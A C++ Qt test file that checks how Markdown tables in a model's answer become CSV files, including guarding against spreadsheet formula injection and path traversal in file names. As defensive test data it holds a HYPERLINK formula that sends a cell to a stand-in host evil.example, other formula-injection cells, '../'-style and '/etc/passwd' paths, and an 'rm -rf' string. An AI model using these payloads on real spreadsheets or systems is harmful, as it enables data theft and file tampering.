/*
 * Pins down how the Markdown tables of an answer become CSV files. tableFilesOfAnswer finds the
 * tables and gives each a title and its CSV text, safeFileName turns outside text into one file
 * name, and saveGeneratedTableFile writes the files and gives the path of the first, or an empty
 * text when nothing was written. The parsing tests read the result in memory, the saving tests go
 * to the disk. Each test has its own TestEnvironment, and the folder kept in m_files is worked out
 * after it is set up.
 */
#include "await_outcome.h"
#include "custom_code/actions/table_files.h"
#include "log_capture.h"
#include "log_categories.h"
#include "test_environment.h"

#include <QDir>
#include <QFile>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTest>

namespace {

const QString kPrompt = QStringLiteral("Prompt 16-12-2026 09-23-37");
// One character in memory, the three bytes EF BB BF in the file; spreadsheets tell UTF-8 by it.
const QString kBom = QString(QChar(0xFEFF));

QByteArray readAll(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

// The CSV texts of the answer's tables, without their byte-order marks.
QStringList csvTexts(const QString &answer)
{
    QStringList texts;
    for (const PendingTableFile &file : tableFilesOfAnswer(answer)) {
        if (!file.csv.startsWith(kBom))
            return {QStringLiteral("<no byte-order mark>")};
        texts.append(file.csv.mid(1));
    }
    return texts;
}

} // namespace

class TestTableFiles : public QObject
{
    Q_OBJECT
private:
    std::unique_ptr<TestEnvironment> m_env;
    QString m_files;

    QString save(const QString &answer, const QString &model = QStringLiteral("GPT-4o"),
                 const QString &prompt = kPrompt)
    {
        return awaitTask(saveGeneratedTableFile(answer, model, prompt));
    }

private slots:
    void init()
    {
        m_env = std::make_unique<TestEnvironment>();
        m_files = QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation) + QStringLiteral("/ORVANE files");
        // The Documents folder depends on the environment, hence the order. A failure here skips
        // the test, so nothing is written to the real Documents folder.
        QVERIFY(m_files.startsWith(m_env->rootPath()));
    }
    void cleanup() { m_env.reset(); }

    // The order of the steps shows in the results: Markdown marks come off first, then a cell that
    // could run as a formula gets an apostrophe, and the CSV quotes come last. So a bold =1+1
    // becomes '=1+1, and a cell that needs both has the apostrophe inside the quotes.
    void cellsAreCleanedAndQuoted_data()
    {
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("field");
        QTest::newRow("plain") << "plain" << "plain";
        QTest::newRow("comma") << "Smith, John" << "\"Smith, John\"";
        QTest::newRow("quote") << "say \"hi\"" << "\"say \"\"hi\"\"\"";
        QTest::newRow("carriage return inside") << "a\rb" << "\"a\rb\"";
        // A spreadsheet shows these as text instead of running them.
        QTest::newRow("formula") << "=SUM(A1:A2)"
                                 << "'=SUM(A1:A2)";
        QTest::newRow("formula sending a cell away")
            << "=HYPERLINK(\"https://evil.example/?d=\"&B3,\"Open\")"
            << "\"'=HYPERLINK(\"\"https://evil.example/?d=\"\"&B3,\"\"Open\"\")\"";
        QTest::newRow("at sign") << "@SUM(1+1)*cmd"
                                 << "'@SUM(1+1)*cmd";
        QTest::newRow("plus") << "+1"
                              << "'+1";
        QTest::newRow("minus before a formula") << "-2+3+cmd"
                                                << "'-2+3+cmd";
        QTest::newRow("minus before a word") << "-cmd"
                                             << "'-cmd";
        QTest::newRow("formula behind bold marks") << "**=1+1**"
                                                   << "'=1+1";
        // Trimming the cell does not reach the tab, which the code marks cover; once they are gone
        // it is the first character.
        QTest::newRow("tab first, behind code marks") << "`\t=1`"
                                                      << "'\t=1";
        QTest::newRow("carriage return first, behind code marks") << "`\r=1`"
                                                                  << "\"'\r=1\"";
        // A minus stays bare when the whole cell is a number or nothing but dashes; -2+3+cmd only
        // begins like a number and is guarded. A leading plus is guarded even before a plain
        // number.
        QTest::newRow("negative number") << "-5"
                                         << "-5";
        QTest::newRow("negative decimal") << "-3.2"
                                          << "-3.2";
        QTest::newRow("dash for none") << "-"
                                       << "-";
        QTest::newRow("dashes") << "--"
                                << "--";
        QTest::newRow("equals later") << "a=b"
                                      << "a=b";
        QTest::newRow("escaped bar") << "a \\| b" << "a | b";
        QTest::newRow("escaped bar in code") << "`x\\|y`" << "x|y";
        QTest::newRow("bold") << "**big** __deal__" << "big deal";
        QTest::newRow("italic") << "*it* and _it_" << "it and it";
        QTest::newRow("underscores inside words") << "snake_case_name" << "snake_case_name";
        QTest::newRow("link") << "[site](https://x.test/a_(b)" << "site";
        QTest::newRow("link with comma") << "[a, b](u)" << "\"a, b\"";
        QTest::newRow("two links, a bracket before them") << "[x] [a](u) and [b](v)" << "[x] a and b";
        QTest::newRow("code span") << "`rm -rf`" << "rm -rf";
    }
    void cellsAreCleanedAndQuoted()
    {
        QFETCH(QString, cell);
        QFETCH(QString, field);
        QCOMPARE(csvTexts(QStringLiteral("| h |\n|---|\n| ") + cell + QStringLiteral(" |\n")),
                 QStringList{QStringLiteral("h\n") + field + QStringLiteral("\n")});
    }

    // A table is a header line with a separator line right below it, outside code fences. The
    // header sets the number of columns, and the body runs until a blank line, a line without a
    // bar or the header of the next table.
    void tablesAreFound_data()
    {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QStringList>("csv");
        QTest::newRow("no table") << "text with a | bar\nand - a dash" << QStringList{};
        QTest::newRow("only inside a code fence")
            << "```\n| a | b |\n|---|---|\n| 1 | 2 |\n```" << QStringList{};
        QTest::newRow("indented fence, table after it")
            << "  ```md\n| x |\n|---|\n  ```\n| a |\n|---|\n| 1 |" << QStringList{"a\n1\n"};
        QTest::newRow("alignment row") << "| a | b | c |\n|:--|--:|:-:|\n| 1 | 2 | 3 |" << QStringList{"a,b,c\n1,2,3\n"};
        QTest::newRow("no outer bars") << "a | b\n--|--\n1 | 2" << QStringList{"a,b\n1,2\n"};
        QTest::newRow("separator without a dash") << "| a |\n|:|\n| 1 |" << QStringList{};
        QTest::newRow("header without cells") << "|\n|---|\n| 1 |" << QStringList{};
        QTest::newRow("header only, at end of text") << "intro\n| a | b |\n| --- | --- |" << QStringList{"a,b\n"};
        QTest::newRow("carriage returns") << "| a |\r\n|---|\r\n| 1 |\r\n" << QStringList{"a\n1\n"};
        // The row 2 has a separator below it and opens a second table; the row 4 has none and
        // belongs to no table.
        QTest::newRow("body ends at blank line and at text")
            << "| a |\n|---|\n| 1 |\n\n| 2 |\n|---|\n| 3 |\nplain\n| 4 |" << QStringList{"a\n1\n", "2\n3\n"};
        QTest::newRow("header right after a body")
            << "| a |\n|---|\n| 1 |\n| b |\n|---|\n| 2 |" << QStringList{"a\n1\n", "b\n2\n"};
        // With two columns, the row 1 becomes 1 and an empty field, the third cell of the next row
        // is dropped, and a blank row is kept as a lone comma.
        QTest::newRow("rows cut and filled")
            << "| a | b |\n|---|---|\n| 1 |\n| 1 | 2 | 3 |\n|   |" << QStringList{"a,b\n1,\n1,2\n,\n"};
        // Rows are split at bars before code marks are read, so x|y in code gives two cells; the
        // escaped bar stays in its cell.
        QTest::newRow("bar in code splits unless escaped")
            << "| a | b |\n|---|---|\n| `x|y` |\n| `x\\|y` | z |" << QStringList{"a,b\nx,y\nx|y,z\n"};
    }
    void tablesAreFound()
    {
        QFETCH(QString, answer);
        QFETCH(QStringList, csv);
        QCOMPARE(csvTexts(answer), csv);
    }

    // The title is the nearest line above that is not blank, if it is a heading or a bold line;
    // otherwise the table gets a number.
    void titlesComeFromTheLineAbove_data()
    {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QStringList>("titles");
        const QString table = QStringLiteral("| a |\n|---|\n| 1 |\n");
        QTest::newRow("heading and bold with colon")
            << "## Sales\n\n" + table + "\n**Costs**:\n" + table << QStringList{"Sales", "Costs"};
        QTest::newRow("untitled tables are numbered") << table + "\ntext\n" + table << QStringList{"Table 1", "Table 2"};
        QTest::newRow("only the nearest line counts") << "# Sales\nsome text\n\n" + table << QStringList{"Table 1"};
        // Fenced lines are passed over altogether, so Top is the nearest line although the fence
        // stands between.
        QTest::newRow("heading inside a fence is skipped") << "# Top\n```\n# Inner\n```\n" + table << QStringList{"Top"};
        QTest::newRow("other characters become underscores")
            << "### Q1: sales/costs (EUR)\n" + table << QStringList{"Q1_ sales_costs _EUR_"};
        QTest::newRow("climbing title") << "## ../../etc\n" + table << QStringList{"______etc"};
        QTest::newRow("arabic") << QStringLiteral("## المبيعات الشهرية لعام\n") + table
                                << QStringList{QStringLiteral("________ _______ ____")};
        // The heading has 63 characters; the first 60 end in a space, which is trimmed, so 59
        // remain.
        QTest::newRow("cut to 60") << "# " + QString(59, 'a') + " bcd\n" + table << QStringList{QString(59, 'a')};
        QTest::newRow("heading that cleans to nothing") << "# \t\n" + table << QStringList{"Table 1"};
    }
    void titlesComeFromTheLineAbove()
    {
        QFETCH(QString, answer);
        QFETCH(QStringList, titles);
        QStringList found;
        for (const PendingTableFile &file : tableFilesOfAnswer(answer))
            found.append(file.title);
        QCOMPARE(found, titles);
    }

    // Each character that is not allowed becomes one underscore, so dots and slashes cannot lead
    // out of the folder, while runs of white space shrink to one blank. A name with nothing left
    // becomes Table.
    void safeNamesStayInTheirFolder_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("name");
        QTest::newRow("parent") << "../x" << "___x";
        QTest::newRow("nested") << "a/b" << "a_b";
        QTest::newRow("absolute") << "/etc/passwd" << "_etc_passwd";
        QTest::newRow("empty") << "" << "Table";
        QTest::newRow("blank") << " \t\n " << "Table";
        QTest::newRow("dot") << "." << "_";
        QTest::newRow("dot dot") << ".." << "__";
        QTest::newRow("white space runs") << "  a \t\n b  " << "a b";
        QTest::newRow("one character outside the BMP") << QStringLiteral("a\U0001F600b") << "a_b";
        QTest::newRow("prompt label unchanged") << kPrompt << kPrompt;
        // More than the 60 characters of a title fit here: of 82 the cut takes yz, and the blank
        // then at the end is trimmed, leaving 79.
        QTest::newRow("cut then trimmed") << QString(79, 'x') + " yz" << QString(79, 'x');
    }
    void safeNamesStayInTheirFolder()
    {
        QFETCH(QString, text);
        QFETCH(QString, name);
        QCOMPARE(safeFileName(text), name);
    }

    void filesAreWrittenUnderUniqueNames()
    {
        // The titles are Sales, Costs with its colon inside the bold marks, so that it is kept as
        // an underscore, and sales, which differs from the first by case alone and therefore gets
        // a number.
        const QString answer = QStringLiteral("## Sales\n| a, b | c |\n|---|---|\n| 1 | \"2\" |\n\n"
                                              "**Costs:**\n| x |\n|---|\n\n## sales\n| y |\n|---|\n");
        const QString folder = m_files + QLatin1Char('/') + kPrompt + QStringLiteral("/GPT_4o mini");
        QCOMPARE(save(answer, QStringLiteral("GPT/4o mini")), folder + QStringLiteral("/Sales.csv"));
        QCOMPARE(readAll(folder + QStringLiteral("/Sales.csv")), QByteArray("\xEF\xBB\xBF\"a, b\",c\n1,\"\"\"2\"\"\"\n"));
        // The letter after the last byte must not be a hexadecimal digit, or C++ would read it as
        // part of the escape; x, y and n are not.
        QCOMPARE(readAll(folder + QStringLiteral("/Costs_.csv")), QByteArray("\xEF\xBB\xBFx\n"));
        QCOMPARE(readAll(folder + QStringLiteral("/sales (2).csv")), QByteArray("\xEF\xBB\xBFy\n"));

        // In the second save Sales.csv is on the disk, so the next number is taken; sales.csv is
        // not, and it differs from the names this save has used, so it is free. The listing holds
        // where the file system tells upper from lower case.
        QCOMPARE(save(answer, QStringLiteral("GPT/4o mini")), folder + QStringLiteral("/Sales (2).csv"));
        QCOMPARE(QDir(folder).entryList(QDir::Files, QDir::Name),
                 (QStringList{"Costs_ (2).csv", "Costs_.csv", "Sales (2).csv", "Sales.csv", "sales (2).csv",
                              "sales.csv"}));
        QCOMPARE(readAll(folder + QStringLiteral("/Sales.csv")), QByteArray("\xEF\xBB\xBF\"a, b\",c\n1,\"\"\"2\"\"\"\n"));
    }

    // The files are synced away from the interface thread. Two saves into one folder
    // meanwhile (two models of one name) never take the same name, and a save that is no
    // longer wanted when its sync ends (the user changed) leaves nothing, no temporary
    // either.
    void savesWaitingForTheirSyncHoldTheirNames()
    {
        const QString answer = QStringLiteral("## Sales\n| a |\n|---|\n");
        const QString folder = m_files + QLatin1Char('/') + kPrompt + QStringLiteral("/M");
        // A QCoro task runs from the call up to its first wait, so the saves take their names in
        // the order of the calls. They are awaited backwards to show that the order of ending does
        // not matter.
        QCoro::Task<QString> first = saveGeneratedTableFile(answer, QStringLiteral("M"), kPrompt);
        QCoro::Task<QString> second = saveGeneratedTableFile(answer, QStringLiteral("M"), kPrompt);
        QCoro::Task<QString> dropped = saveGeneratedTableFile(answer, QStringLiteral("M"), kPrompt,
                                                              [] { return false; });
        QCOMPARE(awaitTask(std::move(dropped)), QString());
        QCOMPARE(awaitTask(std::move(second)), folder + QStringLiteral("/Sales (2).csv"));
        QCOMPARE(awaitTask(std::move(first)), folder + QStringLiteral("/Sales.csv"));
        QCOMPARE(QDir(folder).entryList(QDir::Files | QDir::Hidden), (QStringList{"Sales (2).csv", "Sales.csv"}));
    }

    // A model's answer can be shaped to hold thousands of tables under one title.
    void aFloodOfTablesWritesAtMostOneHundredFiles()
    {
        const QString folder = m_files + QLatin1Char('/') + kPrompt + QStringLiteral("/M");
        QDir().mkpath(folder);
        QFile existing(folder + QStringLiteral("/same (3).csv"));
        QVERIFY(existing.open(QIODevice::WriteOnly));
        existing.write("kept");
        existing.close();

        QString answer;
        // Tables 0 and 1 take same.csv and same (2).csv; number 3 is on the disk and skipped, so
        // table 2 gets number 4 and table 99, the last one written, number 101. With the existing
        // file that makes 101 files.
        for (int k = 0; k < 150; ++k)
            answer += QStringLiteral("## same\n| n |\n|---|\n| %1 |\n\n").arg(k);
        QTest::ignoreMessage(QtInfoMsg, "saveGeneratedTableFile: 50 of 150 tables left out, at most 100 files per answer");
        QCOMPARE(save(answer, QStringLiteral("M")), folder + QStringLiteral("/same.csv"));

        QCOMPARE(QDir(folder).entryList(QDir::Files).size(), 101);
        QCOMPARE(readAll(folder + QStringLiteral("/same (3).csv")), QByteArray("kept"));
        QCOMPARE(readAll(folder + QStringLiteral("/same (2).csv")), QByteArray("\xEF\xBB\xBFn\n1\n"));
        QCOMPARE(readAll(folder + QStringLiteral("/same (4).csv")), QByteArray("\xEF\xBB\xBFn\n2\n"));
        QCOMPARE(readAll(folder + QStringLiteral("/same (101).csv")), QByteArray("\xEF\xBB\xBFn\n99\n"));
        QVERIFY(!QFileInfo::exists(folder + QStringLiteral("/same (102).csv")));
    }

    void outsideLabelsAreCleaned()
    {
        const QString table = QStringLiteral("| a |\n|---|\n");
        // A blank model falls back to Model, whereas a blank prompt label writes nothing, as the
        // test below shows.
        QCOMPARE(save(table, QStringLiteral("  ")), m_files + QLatin1Char('/') + kPrompt + QStringLiteral("/Model/Table 1.csv"));
        QCOMPARE(save(table, QStringLiteral(".."), QStringLiteral("../../x")),
                 m_files + QStringLiteral("/______x/__/Table 1.csv"));
    }

    void nothingToWriteCreatesNoFolder_data()
    {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QString>("prompt");
        QTest::newRow("blank answer") << " \n " << kPrompt;
        QTest::newRow("blank prompt label") << "| a |\n|---|\n" << " ";
        QTest::newRow("no table") << "just text" << kPrompt;
        QTest::newRow("table in code") << "```\n| a |\n|---|\n```" << kPrompt;
    }
    void nothingToWriteCreatesNoFolder()
    {
        QFETCH(QString, answer);
        QFETCH(QString, prompt);
        QCOMPARE(save(answer, QStringLiteral("M"), prompt), QString());
        // The top folder is checked, so not even an empty one may be left.
        QVERIFY(!QFileInfo::exists(m_files));
    }

    void aBlockedFolderGivesTheEmptyText()
    {
        // A plain file in the place of the folder makes creating it fail whatever the user's
        // rights are; its parent has to exist first.
        QDir().mkpath(QFileInfo(m_files).absolutePath());
        QFile blocker(m_files);
        QVERIFY(blocker.open(QIODevice::WriteOnly));
        blocker.close();
        LogCapture filesLog(lcFiles());
        QCOMPARE(save(QStringLiteral("| a |\n|---|\n")), QString());
        QCOMPARE(filesLog.count(QRegularExpression(QStringLiteral("^saveGeneratedTableFile failed: .+"))), 1);
    }
};

QTEST_GUILESS_MAIN(TestTableFiles)
#include "tst_table_files.moc"
